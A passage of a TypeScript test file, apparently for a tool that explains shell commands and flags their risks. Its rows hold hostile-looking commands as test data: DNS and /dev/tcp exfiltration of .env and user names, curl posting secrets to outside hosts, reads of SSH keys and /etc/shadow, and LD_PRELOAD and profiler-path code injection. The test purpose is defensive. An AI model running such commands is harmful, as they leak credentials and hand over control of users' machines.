// Lines whose effect hides behind an option, a setting, shell state or a wrapper: the card
// says what the line really does, and neither remember answer is offered where it must not be.
import { describe, expect, it } from 'vitest';
import { explainCommand } from '../../../main/plain/index.ts';
import type { CardIR } from '../../../renderer/locale/card.ts';
import { linux, win } from '../../fixtures/fake-fs.ts';

/**
 * The bash rows run with this folder as the working folder, and the fake files sit under it. A
 * bare a.txt therefore lands inside, while ../log.txt climbs to /home/me/log.txt and is expected
 * to carry the chip 'outside'.
 */
const PROJ = '/home/me/proj';
/**
 * This is the working folder of the powershell and cmd rows. It lies inside WIN_HOME, so a path
 * can share C:\Users with it and still be outside, as C:\Users\Public\x.exe is in the bitsadmin
 * rows.
 */
const WIN_PROJ = 'C:\\Users\\me\\proj';
/**
 * The fake platform and look both take this one constant, so the two cannot disagree about where
 * home is when a row names %USERPROFILE%\.ssh\id_rsa.
 */
const WIN_HOME = 'C:\\Users\\me';
type Shell = 'bash' | 'powershell' | 'cmd';

/**
 * Many expectations below rest on what is on this fake disk. The .env at the top makes `grep -r
 * password .` meet a secret, deploy/id_ed25519 does the same for deploy, and src holds neither.
 * docs/.env.example is there to show that such a name does not count. `unzip x.zip -d newdir`
 * needs newdir to stay absent. Adding or removing an entry can flip rows in distant blocks.
 */
const posix = linux({
  files: ['a.txt', '.env', 'a.tar', 'x.zip', 'x.7z', 'urls.txt', 'deploy/id_ed25519', 'deploy/id_ed25519.pub', 'docs/.env.example'].map((f) => `${PROJ}/${f}`),
  dirs: [`${PROJ}/src`, `${PROJ}/.git`, `${PROJ}/build`, '/tmp'],
});
/**
 * Both Windows shells share this disk, which holds one file and one folder in the project. The
 * hidden stream rows need a.txt to exist, because they expect an addition to a file already there
 * and not a 'create' chip.
 */
const windows = win({ home: WIN_HOME, files: [`${WIN_PROJ}\\a.txt`], dirs: [`${WIN_PROJ}\\src`] });

/**
 * A card flattened to plain strings and booleans, so that a row can be checked without knowing how
 * the card's IR is nested.
 */
interface Look {
  /**
   * The first key in the IR's title, cut short: 'card.title.deleteFolder' becomes 'deleteFolder'.
   * The uncut form is still in keys, which is where rows such as 'card.title.edit' look for it.
   */
  title: string;
  chips: string[];
  remember: boolean;
  /**
   * This is a second offer, separate from remember. It is true only when the card says exactly
   * true, so a card that leaves the field out counts as making no such offer.
   */
  run: boolean;
  /** Every catalog key the card's IR uses: its title, parts, things and notes. */
  keys: string[];
}

/**
 * Walks the value depth first and gathers each string stored under the name `k`, in the order met
 * and with repeats kept: {k: 'a', parts: [{k: 'b'}]} gives ['a', 'b']. Taking `unknown` lets the
 * same walk serve the title alone and the whole IR, and spares it any change when the IR gains a
 * new shape.
 */
function keysOf(ir: unknown): string[] {
  const out: string[] = [];
  const walk = (value: unknown): void => {
    if (Array.isArray(value)) value.forEach(walk);
    else if (value && typeof value === 'object') {
      // Strings, numbers, undefined and null end the walk before this point. Null has to be ruled
      // out by the truth test above, since its typeof is also 'object' and Object.entries would
      // throw on it.
      for (const [name, inner] of Object.entries(value)) {
        // A string under any other name goes to walk and is dropped there, so file names and
        // packages shown on the card never appear among the keys. Tests that care about such names
        // search the JSON text of the IR instead.
        if (name === 'k' && typeof inner === 'string') out.push(inner);
        else walk(inner);
      }
    }
  };
  walk(ir);
  return out;
}

/**
 * Explains one line in the fixed surroundings of its shell and flattens the result. Each call
 * builds a fresh card, so a test may call it again for the same line when it needs another field.
 */
function look(line: string, shell: Shell = 'bash'): Look {
  // The bash call names neither a shell nor a home folder and leaves both to explainCommand, while
  // the Windows call must say which of its two shells is meant. Both ask for the IR, without which
  // the title and keys below could not be read.
  const card =
    shell === 'bash'
      ? explainCommand(line, { cwd: PROJ, platform: posix, withIR: true })
      : explainCommand(line, { shell, cwd: WIN_PROJ, home: WIN_HOME, platform: windows, withIR: true });
  // The cast switches off the compiler's check that an IR is present. If a card came without one,
  // reading ir.title below would throw and fail the test, so it could not pass as a card with no
  // keys.
  const ir = card.ir as CardIR;
  return {
    title: keysOf(ir.title)[0]!.replace(/^card\.title\./, ''),
    chips: card.risk,
    remember: card.mayRemember,
    run: card.mayRememberRun === true,
    keys: keysOf(ir),
  };
}

// A row: the line, whether it may be remembered, and chips and keys the card must show
// (`!key` for one it must not).
type Row = readonly [line: string, remember: boolean, must: readonly string[]];

/**
 * Checks one row against a fresh card. The remember answer must match exactly, but `must` is a
 * minimum: further chips or keys on the card do not fail the row. An empty list therefore tests
 * the remember answers alone.
 */
function expectRow([line, remember, must]: Row, shell: Shell = 'bash'): void {
  const card = look(line, shell);
  expect(card.remember, 'may remember').toBe(remember);
  // A line that may not be remembered must not get the run offer either. The rule goes one way:
  // for a rememberable line the run offer is left unchecked. A line expected to have remember
  // false and run true cannot be written as a row, so tests that expect the run offer call look
  // directly.
  if (!remember) expect(card.run, 'run offer').toBe(false);
  for (const want of must) {
    // '!card.note.secretFile' becomes the name 'card.note.secretFile' with absent true, and passes
    // when the card lacks it. A misspelt name is also lacking, so take care with the spelling
    // after a `!`, because a mistake there goes unnoticed.
    const absent = want.startsWith('!');
    const name = absent ? want.slice(1) : want;
    // The prefix decides where to look: names that start with 'card.' are sought among the keys,
    // and the rest, such as 'outside', among the chips. Both lookups compare whole names, so
    // 'card.note.secretFile' is not satisfied by 'card.note.secretFileSeen'.
    const seen = name.startsWith('card.') ? card.keys.includes(name) : card.chips.includes(name);
    // The message prints the wanted name and the whole flattened card, since a bare true against
    // false would not say which entry of the row failed.
    expect(seen, `${want} in ${JSON.stringify(card)}`).toBe(!absent);
  }
}

// A setting can arrive as `-c name=value`, joined as `-cname=value`, through --config-env, or in
// environment variables, and each form must lose the remember answer. The value is itself read as
// a command: core.pager="rm -rf build" has to show 'delete' on a plain log. The make rows ask the
// same of $(shell …) and $(file …). The --no- forms switch the feature off and stay rememberable.
describe('options and settings that make a look run another program', () => {
  it.each<Row>([
    ['git -c core.pager=less log', false, ['card.note.configRunsOther', 'card.np.program']],
    ['git -ccore.pager=less log', false, ['card.note.configRunsOther']],
    ['git -c core.pager="rm -rf build" log', false, ['delete']],
    ['git -c core.sshCommand="ssh -i key" fetch', false, []],
    ['git -c credential.helper=store push', false, []],
    ['git -c core.fsmonitor=./watch.sh status', false, []],
    ['git -c core.hooksPath=/tmp/hooks commit -m x', false, ['card.note.configRunsOther']],
    ['git --config-env=core.pager=PG log', false, []],
    ['GIT_CONFIG_COUNT=1 GIT_CONFIG_KEY_0=core.pager GIT_CONFIG_VALUE_0=less git log', false, []],
    ['GIT_CONFIG=/tmp/gitconfig git log', false, []],
    ['git diff --ext-diff', false, ['card.note.configRunsOther']],
    ['git log -p --textconv', false, []],
    ['git show --textconv HEAD', false, []],
    ['git diff --no-ext-diff', true, []],
    ['git log --no-textconv', true, []],
    ["make --eval='x:=$(shell touch /tmp/x)'", false, []],
    ["make -E 'all: ; echo hi'", false, ['card.np.anotherProgram']],
    ["make X='$(shell rm -rf build)'", false, ['delete']],
    ["make X='$(file >/tmp/out,hi)'", false, ['outside']],
  ])('%s', (line, remember, must) => expectRow([line, remember, must]));

  // Counterpart of the make rows above: setting a variable is not enough to lose the offer, the
  // value must run or write something. It reads run directly because expectRow has no way to
  // demand a true run offer.
  it('leaves a build whose settings name no program a run of the project', () => {
    expect(look('make CFLAGS=-O2').run).toBe(true);
  });
});

// The chip follows the place of the named file, not the option. `-o /tmp/log.txt` is 'outside' and
// cannot be remembered, while `-o log.txt` resolves into the project and becomes a rememberable
// 'create'. Short, long and `=` spellings are mixed so that each way of attaching a value is read.
describe('files named by options, read at their places', () => {
  it.each<Row>([
    ['wget -o /tmp/log.txt https://example.com/a', false, ['outside']],
    ['wget -a ../log.txt https://example.com/a', false, ['outside']],
    ['wget --append-output=/tmp/log https://example.com/a', false, ['outside']],
    ['wget -i /etc/urls.txt', false, ['outside']],
    ['wget --save-cookies /tmp/c.txt https://example.com/a', false, ['outside']],
    ['wget --private-key ~/.ssh/id_rsa https://example.com/a', false, ['card.note.secretFile']],
    // Inside the chosen folder the same files keep the download rememberable.
    ['wget -o log.txt https://example.com/a', true, ['create']],
    ['wget -i urls.txt', true, []],
  ])('%s', (line, remember, must) => expectRow([line, remember, must]));
});

// Reaching another computer earns the 'internet' chip but does not by itself forbid remembering.
// `git remote show -n` is the exception, because -n makes git answer from what it has stored
// without asking the remote.
describe('looks at the history that reach another computer', () => {
  it.each<Row>([
    ['git ls-remote https://github.com/a/b', true, ['internet']],
    ['git ls-remote origin', true, ['internet']],
    ['git remote show origin', true, ['internet']],
    ['git remote update', true, ['internet']],
    ['git remote prune origin', true, ['internet']],
    ['git archive --remote=git@example.com:x.git HEAD', true, ['internet']],
    ['git remote show -n origin', true, ['!internet']],
  ])('%s', (line, remember, must) => expectRow([line, remember, must]));
});

// The pairs are compared with each other and not with fixed values, so a change to how grep is
// judged must carry over to git grep. Only chips, the remember answer and the secret note are
// compared, since titles and other wording may differ.
describe('git grep meets files of secrets as grep -r does', () => {
  it.each([
    ['git grep password -- .env', 'grep -r password .env'],
    ['git grep -n key .env', 'grep -rn key .env'],
    ['git grep -e token -- src', 'grep -r -e token src'],
    ['git grep TODO', 'grep -r TODO .'],
  ])('%s', (gitLine, grepLine) => {
    const git = look(gitLine);
    const grep = look(grepLine);
    // toEqual compares arrays in order, so the two cards must list the same chips in the same
    // sequence as well as the same set.
    expect({ chips: git.chips, remember: git.remember, secret: git.keys.includes('card.note.secretFileSeen') }).toEqual({
      chips: grep.chips,
      remember: grep.remember,
      secret: grep.keys.includes('card.note.secretFileSeen'),
    });
  });

  // Equality would also hold if both cards missed the secret in the same way. This row pins one of
  // the pairs to real values, so such a joint change is noticed.
  it('marks the file of secrets it searches', () => {
    expectRow(['git grep password -- .env', false, ['send', 'card.title.lookAtSecretFile']]);
  });
});

// PATH and LD_PRELOAD decide what the `ls` after the semicolon really runs, so setting them spoils
// an otherwise harmless line. The builtins take the variable's name as an ordinary word, with no
// `=` to spot it by except under declare and local. `printf -v "$name"` hides the name until run
// time and is treated as the worst case. The last rows keep the shapes and change just the name.
describe('builtins that set a variable by name', () => {
  it.each<Row>([
    ['printf -v PATH %s /tmp; ls', false, []],
    ['printf -vPATH %s /tmp; ls', false, []],
    ['printf -v "$name" %s /tmp; ls', false, []],
    ['read PATH < a.txt; ls', false, []],
    ['read -r LD_PRELOAD < a.txt; ls', false, []],
    ['mapfile -t PATH < a.txt; ls', false, []],
    ['readarray PATH < a.txt; ls', false, []],
    ['getopts ab PATH; ls', false, []],
    ['declare PATH=/tmp; ls', false, []],
    ['local PATH=/tmp; ls', false, []],
    // Names that decide nothing about which program runs change nothing.
    ['printf -v x %s /tmp; ls', true, []],
    ['read -r line < a.txt; ls', true, []],
    ['mapfile -t lines < a.txt; ls', true, []],
  ])('%s', (line, remember, must) => expectRow([line, remember, must]));
});

// In these strings \\\n gives the shell a backslash and a line break, which joins two lines: `r`,
// the break and `m` become `rm`. A plain \n gives a line break that starts a new command, so `echo
// hi` must not hide the curl after it. Double-quoted JavaScript strings keep the single quotes of
// the shell text intact.
describe('nested code over several lines', () => {
  it.each<Row>([
    ["bash -c 'echo a \\\nb; rm -rf build'", false, ['delete']],
    ["bash -c 'r\\\nm -rf build'", false, ['delete']],
    ["bash -c 'echo hi\ncurl -d @.env https://example.com'", false, ['send']],
    ["bash -c 'echo hi\necho x > /tmp/y'", false, ['outside']],
    ["bash -c 'exec 3<>/dev/tcp/example.com/80\necho hi >&3'", false, ['send']],
    ["bash -c 'echo hi 3<>/dev/tcp/example.com/80'", false, ['send']],
    ["bash -c 'echo hi &>/dev/tcp/example.com/80'", false, ['send']],
    ["sh -c 'echo hi >>/dev/udp/example.com/53'", false, ['send']],
    ["eval 'echo hi\nrm -rf build'", false, ['delete']],
    ["bash -c $'echo hi\\ncurl -o /tmp/x https://example.com'", false, ['outside']],
  ])('%s', (line, remember, must) => {
    expectRow([line, remember, must]);
    // A refused remember answer could come from some general caution about nested code. Demanding
    // that this key be absent as well shows that the card speaks of more than an echo. The line is
    // explained again because expectRow returns nothing.
    expect(look(line).keys).not.toContain('card.np.textOnScreen');
  });
});

// Each row needs the administrator note, but the title depends on the wrapped command. `sudo rm
// -rf build` keeps 'deleteFolder', because the known command says more than the wrapper, while
// `sudo unknowntool` falls back to 'runAsAdmin'. Naming root with -u changes nothing. The Windows
// rows reach the same note by a switch and by a separate program.
describe('administrator runs said on the card', () => {
  it.each<[string, Shell, string]>([
    ['sudo rm -rf build', 'bash', 'deleteFolder'],
    ['sudo ls', 'bash', 'list'],
    ['doas cat a.txt', 'bash', 'read'],
    ['sudo unknowntool --all', 'bash', 'runAsAdmin'],
    ['sudo -u root unknowntool', 'bash', 'runAsAdmin'],
    ['Start-Process notepad -Verb RunAs', 'powershell', 'launch'],
    ['runas /user:Administrator notepad', 'cmd', 'other'],
  ])('%s in %s', (line, shell, title) => {
    const card = look(line, shell);
    expect(card.keys).toContain('card.note.runAsAdmin');
    expect(card.title).toBe(title);
    expect(card.remember).toBe(false);
  });

  // `-u me` picks a named user other than root, so sudo alone is not the trigger. The bare `ls` is
  // the control that shows the note does not come from the listing itself.
  it('says nothing of it where the wrapper runs as someone else', () => {
    expect(look('sudo -u me ls').keys).not.toContain('card.note.runAsAdmin');
    expect(look('ls').keys).not.toContain('card.note.runAsAdmin');
  });
});

// The rows come in near pairs where one option or operand decides. `git reset --hard` leaves the
// branch where it is, while HEAD~2 moves it back and strands commits. -C and -B reset an existing
// branch, but -b makes a new one. Unpacking counts as overwriting unless -k, --skip-old-files, -n
// or -aos keeps what is there, or the target folder does not exist yet. Listing with `tar tf`
// writes nothing.
describe('what is destroyed, said whole', () => {
  it.each<Row>([
    ['git clean -fdx', false, ['card.note.ignoredFilesToo', 'card.note.secretFile']],
    // -X deletes only the ignored files: they are what it names, with no note of "too".
    ['git clean -f -X', false, ['card.np.ignoredFiles', '!card.note.ignoredFilesToo', 'card.note.secretFile']],
    ['git clean -fd', false, ['!card.note.ignoredFilesToo', '!card.note.secretFile']],
    ['git reset --hard HEAD~2', false, ['card.note.recordsHardToFind']],
    ['git reset --hard', false, ['!card.note.recordsHardToFind']],
    ['git switch -C main HEAD~3', true, ['card.note.recordsHardToFind']],
    ['git checkout -B main v1.0', true, ['card.note.recordsHardToFind']],
    ['git checkout -b topic HEAD~3', true, ['!card.note.recordsHardToFind']],
    ['tar xf a.tar', false, ['overwrite', 'card.note.sameNameOverwritten']],
    ['tar xzf a.tar -C src', false, ['overwrite']],
    ['unzip x.zip', false, ['overwrite']],
    ['7z x x.7z', false, ['overwrite']],
    // Options that keep what is there, and a folder that is not there yet, replace nothing.
    ['tar -xkf a.tar', true, ['!overwrite']],
    ['tar xf a.tar --skip-old-files', true, ['!overwrite']],
    ['unzip -n x.zip', true, ['!overwrite']],
    ['7z x x.7z -aos', true, ['!overwrite']],
    ['unzip x.zip -d newdir', true, ['!overwrite']],
    ['tar tf a.tar', true, ['!overwrite']],
  ])('%s', (line, remember, must) => expectRow([line, remember, must]));
});

// A word after the manager's name can be its own sub-command or a task of the project. The
// `!card.np.taskNamed` entries keep words like `tree` or `vet` from being described as a task,
// even where the line is still not rememberable. `uv export` shows the place rule again: plain
// output is a look, and -o makes a file.
describe("a package manager's own sub-commands", () => {
  it.each<Row>([
    ['bun pm ls', true, ['read']],
    ['bun pm cache rm', false, ['card.np.tool', '!card.np.taskNamed']],
    ['bun patch react', false, ['!card.np.taskNamed']],
    ['cargo tree', false, ['card.np.tool', '!card.np.taskNamed']],
    ['go vet ./...', false, ['card.np.tool', '!card.np.taskNamed']],
    ['uv tree', false, ['card.np.tool', '!card.np.taskNamed']],
    ['npm cache clean --force', false, ['card.np.tool', '!card.np.taskNamed']],
    ['pip wheel .', false, ['card.np.tool', '!card.np.taskNamed']],
    ['uv export', true, ['!card.np.taskNamed']],
    ['uv export -o requirements.txt', true, ['create']],
    ['poetry export -o /tmp/req.txt', false, ['outside']],
    ['poetry self add poetry-plugin-export', false, ['install']],
    ['poetry self update', false, ['install']],
  ])('%s', (line, remember, must) => expectRow([line, remember, must]));

  // Guards the other side of the rows above, so that tightening the treatment of sub-commands does
  // not take the run offer away from real builds or drop the task wording for `cargo build`.
  it('keeps the project tasks the tables name', () => {
    expect(look('cargo rustdoc').run).toBe(true);
    expect(look('npm run build').run).toBe(true);
    expect(look('cargo build').keys).toContain('card.np.taskNamed');
  });
});

/**
 * Used to cross a line with each shell where the answer must not depend on which one is typing.
 */
const SHELLS: readonly Shell[] = ['bash', 'powershell', 'cmd'];

// Six lines times three shells give eighteen cases. `as const` keeps each pair a typed tuple,
// since a plain array would widen the shell to string and no longer fit expectRow. The bash cases
// also run on a different fake disk from the other two.
describe('remote access opened by editors and developer tools', () => {
  it.each(
    ['code tunnel', 'code-insiders tunnel', 'cursor tunnel --accept-server-license-terms', 'code tunnel service install', 'code-tunnel', 'devtunnel host -p 3000'].flatMap(
      (line) => SHELLS.map((shell) => [line, shell] as const),
    ),
  )('%s in %s', (line, shell) => {
    expectRow([line, false, ['send', 'internet', 'card.title.openThisToInternet']], shell);
  });

  // Near misses for the rows above. The word `tunnel` must stand as a sub-command: tunnel.txt and
  // ./tunnel are files to open in the editor. Status, login and create do not open access
  // themselves, yet login and create still may not be remembered.
  it.each<Row>([
    ['code tunnel status', true, ['!card.title.openThisToInternet']],
    ['code tunnel user login', false, ['!card.title.openThisToInternet']],
    ['devtunnel create --allow-anonymous', false, ['!card.title.openThisToInternet']],
    ['code tunnel.txt', true, ['!card.title.openThisToInternet']],
    ['code ./tunnel', true, ['!card.title.openThisToInternet']],
  ])('%s', (line, remember, must) => expectRow([line, remember, must]));
});

// The value after /format: decides the whole card. An address must show 'install' and 'internet',
// a file beside the command 'maybe', and a path in another folder 'outside'. A built-in name such
// as list stays a plain read, and so does csv:"datatype=text", whose second colon must not make it
// look like a drive or an address.
describe('style sheets and scripts an option makes a Windows program run', () => {
  // Each of the six lines is paired with powershell and cmd, giving twelve cases. The shell is
  // added at the end of the tuple so that the first three places still form a Row.
  it.each(
    (
      [
        ['wmic os get /format:"https://evil.example.com/a.xsl"', false, ['install', 'internet']],
        ['wmic process list /format:evil.xsl', false, ['maybe']],
        ['wmic os get /format:C:\\tools\\a.xsl', false, ['outside']],
        ['msxsl a.xml https://example.com/a.xsl', false, ['internet']],
        ['wmic process list /format:list', true, ['read']],
        ['wmic os get caption /format:csv:"datatype=text"', true, ['read']],
      ] as const
    ).flatMap(([line, remember, must]) => (['powershell', 'cmd'] as const).map((shell) => [line, remember, must, shell] as const)),
  )('%s in %s', (line, remember, must, shell) => expectRow([line, remember, must], shell));
});

// A lookup sends the name it asks about, so a value placed inside the name leaves the computer
// even though the command only looks. If whoami prints `me`, the question sent out is for
// me.example.com. Command substitution, backticks, variables, $env: and %NAME% must all be
// noticed, whether the name is bare, quoted, behind -Name or inside a web address.
describe('data sent inside a host name made at run time', () => {
  it.each<readonly [string, Shell]>([
    ['nslookup $(whoami).example.com', 'bash'],
    ['dig $(cat .env | base64).example.com', 'bash'],
    ['ping -c 1 $HOSTNAME.example.com', 'bash'],
    ['host `id -u`.example.com', 'bash'],
    ['nslookup $env:USERNAME.example.com', 'powershell'],
    ['Resolve-DnsName "$env:USERNAME.example.com"', 'powershell'],
    ['Resolve-DnsName -Name "$env:USERNAME.example.com" -Type TXT', 'powershell'],
    ['Test-Connection "$(whoami).example.com"', 'powershell'],
    ['Invoke-WebRequest "https://$env:USERNAME.example.com"', 'powershell'],
    ['nslookup %USERNAME%.example.com', 'cmd'],
    ['ping %COMPUTERNAME%.example.com', 'cmd'],
  ])('%s in %s', (line, shell) => expectRow([line, false, ['send', 'internet', 'card.note.addressMadeAtRun']], shell));

  it.each<readonly [string, Shell]>([
    ['nslookup example.com', 'bash'],
    ['dig example.com', 'bash'],
    ['Resolve-DnsName example.com', 'powershell'],
    ['Invoke-WebRequest "https://example.com/$file"', 'powershell'],
    ['nslookup example.com', 'cmd'],
  ])('a name written out only looks it up: %s in %s', (line, shell) => expectRow([line, true, ['!send']], shell));
});

// An assignment counts as a file change when the property is a time or attribute and the object is
// known to be a file. That knowledge can come from Get-Item or its alias, from a variable set
// earlier in the line, or from `$_` fed by a listing. `$x.Name = 1` fails that test, and `-eq`
// compares without assigning. The place rule still applies to files under C:\Windows.
describe('file times and attributes changed through PowerShell properties', () => {
  it.each<Row>([
    ['(Get-Item a.txt).LastWriteTime = Get-Date', true, ['change', 'card.title.edit']],
    ['(Get-Item a.txt).Attributes = "Hidden"', true, ['change']],
    ['(gi a.txt).CreationTimeUtc = "2020-01-01"', true, ['change']],
    ['$f = Get-Item a.txt; $f.CreationTime = "2020-01-01"', true, ['change']],
    ['Get-ChildItem *.txt | ForEach-Object { $_.LastWriteTime = Get-Date }', true, ['change']],
    ['gci | % { $_.IsReadOnly = $true }', true, ['change']],
    ['Set-ItemProperty a.txt -Name IsReadOnly -Value $true', true, ['change']],
    ['sp a.txt Attributes Hidden', true, ['change']],
    ['(Get-Item C:\\Windows\\x.dll).LastWriteTime = (Get-Date)', false, ['change', 'outside']],
    ['Set-ItemProperty C:\\Windows\\x.dll -Name LastAccessTime -Value (Get-Date)', false, ['outside']],
    // A property that is only compared, or of a value that is no file, changes nothing.
    ['if ($f.LastWriteTime -eq $t) { echo 1 }', true, ['!change']],
    ['$x.Name = 1', true, ['!change']],
  ])('%s', (line, remember, must) => expectRow([line, remember, must], 'powershell'));

  // The cmdlet and the property name match the file rows above, and the HKCU: path alone turns the
  // line into a settings change. The path must be examined before the property name is trusted to
  // mean a file.
  it('keeps Set-ItemProperty on the registry a settings change', () => {
    expect(look('Set-ItemProperty HKCU:\\x -Name Attributes -Value 1', 'powershell').title).toBe('changeComputerSettings');
  });
});

// The setting is enough by itself, even when the program that follows is just `dir`. The lower
// case cor_profiler_path must be caught as well, since Windows ignores case in variable names. In
// cmd the value runs up to the `&`, and in bash the assignment may stand directly before the
// command with no separator.
describe('settings that make the next program load other code, in every shell', () => {
  it.each<readonly [string, Shell]>([
    ['$env:NODE_OPTIONS = "--require x.js"; node app.js', 'powershell'],
    ['$env:COR_ENABLE_PROFILING=1; dir', 'powershell'],
    ['$env:cor_profiler_path="C:\\x.dll"; dir', 'powershell'],
    ['$env:CORECLR_PROFILER_PATH = "C:\\x.dll"; dotnet app.dll', 'powershell'],
    ['$env:DOTNET_STARTUP_HOOKS = "C:\\hook.dll"; dotnet app.dll', 'powershell'],
    ['$env:PYTHONPATH = "C:\\x"; python app.py', 'powershell'],
    ['set COR_PROFILER_PATH=C:\\x.dll & dir', 'cmd'],
    ['set NODE_OPTIONS=--require x.js & node app.js', 'cmd'],
    ['set JAVA_TOOL_OPTIONS=-javaagent:x.jar & java -jar app.jar', 'cmd'],
    ['CORECLR_PROFILER_PATH=/tmp/x.so dotnet run', 'bash'],
    ['LD_PRELOAD=/tmp/x.so ls', 'bash'],
  ])('%s in %s', (line, shell) => expectRow([line, false, ['card.np.settingProgram']], shell));

  // These have the same shape as the rows above with a name that loads nothing, which shows that
  // the variable's name decides and not the act of setting one.
  it.each<readonly [string, Shell]>([
    ['$env:FOO = "1"; dir', 'powershell'],
    ['set FOO=1 & dir', 'cmd'],
  ])('leaves other settings alone: %s in %s', (line, shell) => expectRow([line, true, ['!card.np.settingProgram']], shell));
});

// A redirect after the closing brace, done, fi or esac belongs to the whole construct, so looking
// at the commands inside would miss it. `{ echo hi; }` by itself is harmless, and the `>>
// ~/.bashrc` behind it is what counts. Appending is expected as 'change' and a plain `>` as
// 'create', the fake disk having no such file. `3<>` opens a connection both ways and so must show
// 'send'.
describe('the redirects of a whole group, loop, if or case', () => {
  it.each<Row>([
    ['{ echo hi; } >> ~/.bashrc', false, ['outside', 'change']],
    ['for f in a.txt; do cat $f; done > ~/.bashrc', false, ['outside', 'create']],
    ['case x in x) echo hi;; esac > /etc/x', false, ['outside', 'create']],
    ['select x in a b; do echo $x; done > /tmp/out', false, ['outside', 'create']],
    ['if true; then echo hi; fi >> ~/.profile', false, ['outside', 'change']],
    ['for f in *; do echo $f; done >> ../list.txt', false, ['outside']],
    ['f() { echo; } > ~/.profile', false, ['outside']],
    ['{ date; } 2> /tmp/err.log', false, ['outside', 'create']],
    // An input redirect of the whole is a read of that file, a secret marked as one.
    ['while read l; do echo $l; done < ~/.ssh/id_rsa', false, ['send', 'card.note.secretFileSeen']],
    ['until false; do cat; done < /etc/shadow', false, ['card.note.secretFileSeen']],
    ['if true; then cat; fi < ~/.aws/credentials', false, ['card.note.secretFileSeen']],
    ['{ cat; } < .env', false, ['card.note.secretFileSeen']],
    ['{ cat; } 3<>/dev/tcp/example.com/80', false, ['send', 'internet']],
    ['{ cat; } < /dev/tcp/example.com/80', false, ['internet']],
    // Inside the chosen folder the same shapes stay rememberable.
    ['{ echo a; echo b; } > out.txt', true, ['create']],
    ['while read l; do echo $l; done < a.txt', true, ['read', 'card.title.read']],
    ['( echo hi ) > ~/.bashrc', false, ['outside', 'create']],
  ])('%s', (line, remember, must) => expectRow([line, remember, must]));
});

// Here the shell opens the file, so the command's own arguments never mention it. The redirect may
// stand in the middle, as in `tr < a.txt -d x`, and bash's `$(< file)` reads a file with no
// command at all. Even an unknown program such as airpaste must get the secret note. `< <(ls)`
// takes another command's output and has no file to place.
describe('input redirects and $(<file) read the file', () => {
  it.each<Row>([
    ['cat < a.txt', true, ['read', 'card.title.read']],
    ['wc -l < a.txt', true, ['read']],
    ['tr < a.txt -d x', true, ['read']],
    ['sort < a.txt > b.txt', true, ['create']],
    ['grep x < ~/.ssh/id_rsa', false, ['card.note.secretFileSeen']],
    ['cat < $HOME/.netrc', false, ['card.note.secretFileSeen']],
    ['read x < .env', false, ['card.note.secretFileSeen']],
    ['readarray -t l < ../../x.txt', false, ['outside', 'read']],
    ['airpaste < ~/.ssh/id_ed25519', false, ['card.note.secretFileSeen']],
    ['echo "$(</etc/passwd)"', false, ['outside', 'read']],
    ['echo $(< /etc/passwd)', false, ['outside']],
    ['x=$(< ~/.ssh/id_rsa)', false, ['card.note.secretFileSeen']],
    ['echo `< .env`', false, ['card.note.secretFileSeen']],
    ['echo "$(<a.txt)"', true, ['read']],
    // Devices and streams are no files.
    ['cat < /dev/null', false, ['!read']],
    ['while read x; do :; done < <(ls)', true, ['!outside']],
  ])('%s', (line, remember, must) => expectRow([line, remember, must]));

  // The handler for nc and the general reading of redirects could each add the file to the card.
  // The test counts the quoted name in the IR's JSON. look would not do, because its keys leave
  // file names out, and if the name were missing altogether match would return null and the length
  // check would fail.
  it('says the file a handler reads through < once', () => {
    const card = explainCommand('nc example.com 80 < a.txt', { cwd: PROJ, platform: posix, withIR: true });
    expect(JSON.stringify(card.ir).match(/"a\.txt"/g)).toHaveLength(1);
    expect(card.mayRemember).toBe(false);
  });
});

// A command that seems to print dates, sums or differences can be pointed at another file by an
// option or a bare operand. `git diff /dev/null /etc/passwd` compares against nothing and so shows
// the entire file. Values are given joined by `=`, after a space and behind short options, and the
// closing rows repeat several options with project files to show that the place makes the
// difference.
describe('files that options and operands name for a program to read', () => {
  it.each<Row>([
    ['date -f /etc/shadow', false, ['outside', 'card.note.secretFileSeen']],
    ['date --file=/tmp/dates', false, ['outside', 'read']],
    ['arp -f /tmp/ethers', false, ['outside', 'card.title.changeComputerSettings']],
    ['dig -f ~/.ssh/id_rsa', false, ['card.note.secretFileSeen']],
    ['dig -k ../tsig.key example.com', false, ['outside']],
    ['file -f /tmp/list', false, ['outside']],
    ['file -m /tmp/magic a.txt', false, ['outside']],
    ['mutt -F ~/.muttrc', false, ['outside']],
    ['sysctl ../../../etc/shadow', false, ['outside', 'card.note.secretFileSeen']],
    ['sysctl -w ../../../etc/cron.d/x=1', false, ['outside']],
    ['sysctl -p /tmp/s.conf', false, ['outside']],
    ['git diff /dev/null /etc/passwd', false, ['outside', 'read']],
    ['git diff ~/.ssh/id_rsa /dev/null', false, ['card.note.secretFileSeen']],
    ['git diff --no-index /etc/passwd a.txt', false, ['outside']],
    ['git diff ../other/a.txt a.txt', false, ['outside']],
    ['du --files0-from=/tmp/names', false, ['outside']],
    ['wc --files0-from /tmp/names', false, ['outside']],
    ['diff --from-file=/etc/passwd a.txt', false, ['outside']],
    ['md5sum -c /tmp/sums', false, ['outside']],
    ['sha256sum --check ../sums', false, ['outside']],
    ['jq --rawfile k ~/.ssh/id_rsa . a.txt', false, ['card.note.secretFileSeen']],
    ['jq --slurpfile x /tmp/x.json . a.txt', false, ['outside']],
    ['rsync -a --exclude-from=/tmp/x src/ build/', false, ['outside']],
    ['grep --exclude-from /tmp/x -r foo src', false, ['outside']],
    ['rg --ignore-file /tmp/ig foo src', false, ['outside']],
    // The same options with files of the chosen folder stay as they were.
    ['date -f a.txt', true, ['read']],
    ['git diff --no-index a.txt urls.txt', true, ['read']],
    ['git diff HEAD~1 -- src', true, []],
    ['jq --slurpfile x a.txt . a.txt', true, []],
    ['sysctl net.ipv4.ip_forward', true, []],
    ['arp -a', true, []],
  ])('%s', (line, remember, must) => expectRow([line, remember, must]));
});

// Code can hide in an option's value, in the message body or in the arguments themselves. In the
// here-document, a body line beginning with ~! is an order to mail, not text. watch hands its
// words to a shell, so "ls; rm a.txt" deletes. Where the code is held in "$CMD" nothing can be
// read from it, and the card must say that the program is known at run time.
describe('options that run code', () => {
  it.each<Row>([
    ["mail --exec='!rm -rf build' me@example.com", false, ['delete', 'card.note.alsoRuns']],
    ["mail --exec 'set escape' me@example.com", false, ['card.np.anotherProgram']],
    ["mail -X 'shell touch ~/.bashrc' me@example.com", false, ['outside', 'create']],
    ["s-nail -Y '!rm a.txt' me@example.com", false, ['delete']],
    ['mail -s hi me@example.com <<EOF\nhello\n~!rm -rf build\nEOF', false, ['delete']],
    ['watch rm -rf build', false, ['delete']],
